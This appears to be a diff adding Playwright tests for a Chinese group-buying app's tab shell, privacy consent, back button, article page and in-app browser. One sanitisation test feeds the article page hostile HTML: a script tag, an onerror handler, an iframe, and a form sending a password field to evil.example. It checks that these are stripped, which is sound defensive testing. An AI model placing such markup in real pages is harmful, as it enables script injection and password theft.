@@ -1,0 +1,221 @@
+import { test, expect, type Page } from '@playwright/test';
+import { standIn, startApp, top, SAMPLE_TOKEN } from './standIn';
+
+test.beforeEach(async ({ request }) => {
+  await standIn(request).reset();
+});
+
+// Screenshots for looking at the screens; SHOT_DIR keeps them out of the shared results folder.
+const shot = (page: Page, name: string) => page.screenshot({ path: `${process.env.SHOT_DIR ?? 'test-results'}/shell-${name}.png` });
+const tab = (page: Page, title: string) => page.getByRole('tab', { name: title });
+const shownTab = (page: Page) => page.locator('[data-tab]:not([aria-hidden])');
+
+test.describe('the tab shell', () => {
+  test('a guest tapping 事业, 订单 or 我的 gets the login screen and the shell stays on the tab shown before', async ({ page }) => {
+    await startApp(page);
+    await tab(page, '拼团').click();
+    await expect(shownTab(page)).toHaveAttribute('data-tab', 'GroupPage');
+    await expect(tab(page, '拼团')).toHaveAttribute('aria-selected', 'true');
+    await shot(page, 'group-tab');
+    for (const title of ['事业', '订单', '我的']) {
+      await tab(page, title).click();
+      await expect(top(page).locator('[data-page="LoginPage"]')).toBeVisible();
+      await expect(page.getByText('请先登录')).toBeVisible();
+      if (title === '事业') await shot(page, 'login-gate');
+      await page.goBack();
+      await expect(top(page).locator('[data-page="MainPage"]')).toBeVisible();
+      await expect(shownTab(page)).toHaveAttribute('data-tab', 'GroupPage');
+      await expect(tab(page, '拼团')).toHaveAttribute('aria-selected', 'true');
+    }
+  });
+
+  test('a member reaches 我的 without a login screen and the shell fetched the user information', async ({ page, request }) => {
+    await startApp(page, { token: SAMPLE_TOKEN });
+    await tab(page, '我的').click();
+    await expect(shownTab(page)).toHaveAttribute('data-tab', 'MinePage');
+    await expect(top(page).locator('[data-page="LoginPage"]')).toHaveCount(0);
+    const sent = await standIn(request).received('User/getMsg');
+    expect(sent.some((r) => r.fields.some(([k, v]) => k === 'token' && v === SAMPLE_TOKEN))).toBe(true);
+  });
+
+  test('the bar takes titles from "Diy/bottom" and keeps its defaults for a reply it cannot use', async ({ page, request }) => {
+    const setBottom = (reply: unknown) =>
+      request.post('/index.php/wap/StandIn/shell', { multipart: { bottom: JSON.stringify(reply) } });
+    await setBottom({ code: 1, msg: 'ok', data: { list: [{ id: '1', name: '主页', icon: 'upload\\bar\\home.png', icon2: 'upload\\bar\\home_on.png' }, { id: 6, name: '多余' }] } });
+    await startApp(page);
+    await expect(tab(page, '主页')).toBeVisible();
+    await expect(tab(page, '主页').locator('img')).toHaveAttribute('src', /\/\/public\/upload\/upload\/bar\/home_on\.png$/);
+    await expect(page.getByRole('tab')).toHaveText(['主页', '拼团', '事业', '订单', '我的']);
+
+    await setBottom({ code: 1, msg: 'ok', data: { list: 'broken' } });
+    await page.reload();
+    await expect(page.getByRole('tab')).toHaveText(['首页', '拼团', '事业', '订单', '我的']);
+  });
+});
+
+test.describe('the privacy consent', () => {
+  test('shows at every start until "同意使用", never after', async ({ page }) => {
+    await startApp(page, { agreed: false });
+    const dialog = page.locator('[data-privacy-consent]');
+    await expect(dialog).toBeVisible();
+    await shot(page, 'consent');
+    // Neither a tap outside nor back closes it.
+    await page.mouse.click(10, 10);
+    await page.goBack();
+    await expect(dialog).toBeVisible();
+    await page.reload();
+    await expect(dialog).toBeVisible();
+    await page.getByRole('button', { name: '同意使用' }).click();
+    await expect(dialog).toHaveCount(0);
+    await page.reload();
+    await expect(tab(page, '首页')).toBeVisible();
+    await page.waitForTimeout(500);
+    await expect(dialog).toHaveCount(0);
+  });
+
+  test('its articles open above it and it is still there on return', async ({ page }) => {
+    await startApp(page, { agreed: false });
+    await page.getByRole('button', { name: '《隐私政策》' }).click();
+    await expect(top(page).getByRole('heading', { name: '隐私政策' })).toBeVisible();
+    await shot(page, 'privacy-article');
+    await page.goBack();
+    await expect(page.locator('[data-privacy-consent]')).toBeVisible();
+  });
+});
+
+test.describe('the back button', () => {
+  test('closes a pushed page, and on the shell asks before leaving', async ({ page }) => {
+    await startApp(page);
+    await tab(page, '我的').click();
+    await expect(top(page).locator('[data-page="LoginPage"]')).toBeVisible();
+    await page.goBack();
+    await expect(top(page).locator('[data-page="MainPage"]')).toBeVisible();
+    await expect(page.getByText('确定退出应用吗？')).toHaveCount(0);
+
+    await page.goBack();
+    await expect(page.getByText('确定退出应用吗？')).toBeVisible();
+    await shot(page, 'exit');
+    await page.getByRole('button', { name: '再看一会' }).click();
+    await expect(page.getByText('确定退出应用吗？')).toHaveCount(0);
+
+    await page.goBack();
+    await page.getByRole('button', { name: '退出' }).click();
+    await expect(page.locator('[data-app-exited]')).toBeVisible();
+  });
+});
+
+test.describe('the article page', () => {
+  async function openAgreement(page: Page) {
+    await startApp(page, { agreed: false });
+    await page.getByRole('button', { name: '《用户协议》' }).click();
+  }
+
+  test('renders the article\'s HTML', async ({ page }) => {
+    await openAgreement(page);
+    await expect(top(page).locator('.adm-nav-bar-title')).toHaveText('用户协议');
+    await expect(top(page).getByRole('heading', { name: '用户协议' })).toBeVisible();
+    await expect(top(page).getByText('特别是免除或限制责任的条款')).toBeVisible();
+    await shot(page, 'agreement');
+  });
+
+  test('shows hostile HTML without its scripts, handlers, frames or forms', async ({ page }) => {
+    await page.route('**/index.php/wap/Article/getMsg', async (route) => {
+      const hostile = await page.request.post('/__standin/received', { data: {} }).then(() => null);
+      void hostile;
+      await route.fulfill({
+        contentType: 'application/json',
+        body: JSON.stringify({
+          code: 1,
+          msg: 'ok',
+          data: {
+            articleMsg: {
+              title: '活动公告',
+              keywords: '公告',
+              href: '',
+              content: '<p id="notice-text">春节活动正在进行中</p><script>document.title="pwned"</script><img src="/upload/x.jpg" onerror="document.title=\'pwned\'"><iframe src="/partner-pages/shell/next.html"></iframe><form action="https://evil.example/x"><input name="pwd"></form>',
+            },
+          },
+        }),
+      });
+    });
+    await openAgreement(page);
+    await expect(top(page).locator('#notice-text')).toHaveText('春节活动正在进行中');
+    await expect(top(page).locator('[data-article-body] script, [data-article-body] iframe, [data-article-body] form, [data-article-body] [onerror]')).toHaveCount(0);
+    await page.waitForTimeout(300);
+    expect(await page.title()).not.toBe('pwned');
+  });
+
+  test('a reply with another code leaves the page blank', async ({ page }) => {
+    await page.route('**/index.php/wap/Article/getMsg', (route) =>
+      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, msg: '文章不存在', data: null }) }),
+    );
+    await openAgreement(page);
+    await expect(top(page).locator('[data-article-body]')).toBeVisible();
+    await page.waitForTimeout(300);
+    await expect(top(page).locator('.adm-nav-bar-title')).toHaveText('');
+    await expect(top(page).getByRole('heading')).toHaveText('');
+    await expect(page.getByText('文章不存在')).toHaveCount(0);
+  });
+});
+
+test.describe('the in-app browser', () => {
+  async function openLinksPage(page: Page) {
+    // Records what the app hands to other apps instead of letting the browser try it.
+    await page.addInitScript(() => {
+      const w = window as unknown as { __launched: string[] };
+      w.__launched = [];
+      const click = HTMLAnchorElement.prototype.click;
+      HTMLAnchorElement.prototype.click = function (this: HTMLAnchorElement) {
+        if (!/^https?:/i.test(this.href)) w.__launched.push(this.getAttribute('href') ?? '');
+        else click.call(this);
+      };
+    });
+    await page.route('**/index.php/wap/Banner/getList', (route) =>
+      route.fulfill({
+        contentType: 'application/json',
+        body: JSON.stringify({
+          code: 1,
+          msg: 'ok',
+          data: { list: [{ id: 1, img: 'upload/banner/生活服务.jpg', type: '1', type_value: '', title: '生活服务', href: '/partner-pages/shell/links.html', is_show: 'Y', color: '', detail_img: '' }] },
+        }),
+      }),
+    );
+    await startApp(page);
+    await page.getByTestId('top-banner').locator('[data-banner-index="0"]').first().click();
+    const frame = top(page).frameLocator('[data-web-view] iframe');
+    await expect(frame.getByRole('heading', { name: '曦禾生活服务' })).toBeVisible();
+    return frame;
+  }
+  const launched = (page: Page) => page.evaluate(() => (window as unknown as { __launched: string[] }).__launched);
+
+  test('hands payment, WeChat, phone and map links to the system once each and opens unknown schemes not at all', async ({ page }) => {
+    const frame = await openLinksPage(page);
+    await shot(page, 'web-view');
+    await expect(top(page).locator('.adm-nav-bar-title')).toHaveText('生活服务');
+    await expect(top(page).getByRole('button', { name: '在浏览器中打开' })).toBeHidden();
+    for (const id of ['alipay', 'weixin', 'tel', 'amap', 'bdmap', 'qqmap', 'unknown']) {
+      await frame.locator(`#${id}`).click();
+      await page.waitForTimeout(150);
+    }
+    // The browser's launcher takes every form, so the "vnd." one is what it is given.
+    expect(await launched(page)).toEqual([
+      'vnd.alipays://platformapi/startapp?appId=20000067&url=https%3A%2F%2Fpay.example.com',
+      'vnd.weixin://dl/business/?t=xihe2026',
+      'vnd.tel:4008001234',
+      'vnd.androidamap://navi?sourceApplication=xihe&lat=30.27&lon=120.15&dev=0',
+      'vnd.bdapp://map/navi?location=30.27,120.15',
+      'vnd.qqmap://map/routeplan?type=drive&tocoord=30.27,120.15',
+    ]);
+    await expect(frame.getByRole('heading', { name: '曦禾生活服务' })).toBeVisible();
+  });
+
+  test('follows links inside the page, and back steps through them before closing', async ({ page }) => {
+    const frame = await openLinksPage(page);
+    await frame.locator('#next').click();
+    await expect(frame.locator('#next-page')).toBeVisible();
+    await page.goBack();
+    await expect(frame.getByRole('heading', { name: '曦禾生活服务' })).toBeVisible();
+    await page.goBack();
+    await expect(top(page).locator('[data-page="MainPage"]')).toBeVisible();
+  });
+});
